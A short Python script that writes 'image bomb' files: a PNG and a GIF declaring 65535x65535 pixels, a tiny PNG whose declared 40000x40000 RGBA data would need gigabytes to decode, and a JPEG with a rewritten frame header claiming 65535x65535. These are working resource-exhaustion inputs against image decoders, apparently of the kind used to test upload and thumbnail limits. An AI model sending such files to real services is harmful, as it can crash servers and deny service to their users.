#!/usr/bin/env python3
"""Writes small files that declare huge pictures, into the folder given: a
PNG, a GIF and a JPEG of 65535x65535 (the JPEG is the small JPEG given
second, its frame header rewritten), and a 1 KB PNG whose rows, all zero,
would take gigabytes (40000x40000 RGBA). Only Python's standard library.
Usage: make_bombs.py DIR SMALL.jpg"""
import struct
import sys
import zlib
from pathlib import Path

out = Path(sys.argv[1] if len(sys.argv) > 1 else ".")


def chunk(kind, data):
    return struct.pack(">I", len(data)) + kind + data + struct.pack(">I", zlib.crc32(kind + data))


def png(width, height, colour, rows):
    ihdr = struct.pack(">IIBBBBB", width, height, 8, colour, 0, 0, 0)
    return b"\x89PNG\r\n\x1a\n" + chunk(b"IHDR", ihdr) + chunk(b"IDAT", rows) + chunk(b"IEND", b"")


# A few rows of zeros compressed: the data ends long before the picture.
zeros = zlib.compress(b"\0" * (1 + 4 * 40000) * 4, 9)
(out / "bomb-65535.png").write_bytes(png(65535, 65535, 2, zeros))
(out / "bomb-gigabytes.png").write_bytes(png(40000, 40000, 6, zeros))
gif = b"GIF89a" + struct.pack("<HHBBB", 65535, 65535, 0x80, 0, 0) + b"\0\0\0\xff\xff\xff"
gif += b"\x2c" + struct.pack("<HHHHB", 0, 0, 65535, 65535, 0) + b"\x02\x02\x44\x01\x00\x3b"
(out / "bomb-65535.gif").write_bytes(gif)
# A real JPEG's data behind a frame header that claims 65535x65535.
jpeg = bytearray(Path(sys.argv[2]).read_bytes())
sof = next(i for i in range(len(jpeg) - 1) if jpeg[i] == 0xFF and jpeg[i + 1] in (0xC0, 0xC1, 0xC2))
jpeg[sof + 5:sof + 9] = struct.pack(">HH", 65535, 65535)
(out / "bomb-65535.jpg").write_bytes(bytes(jpeg))
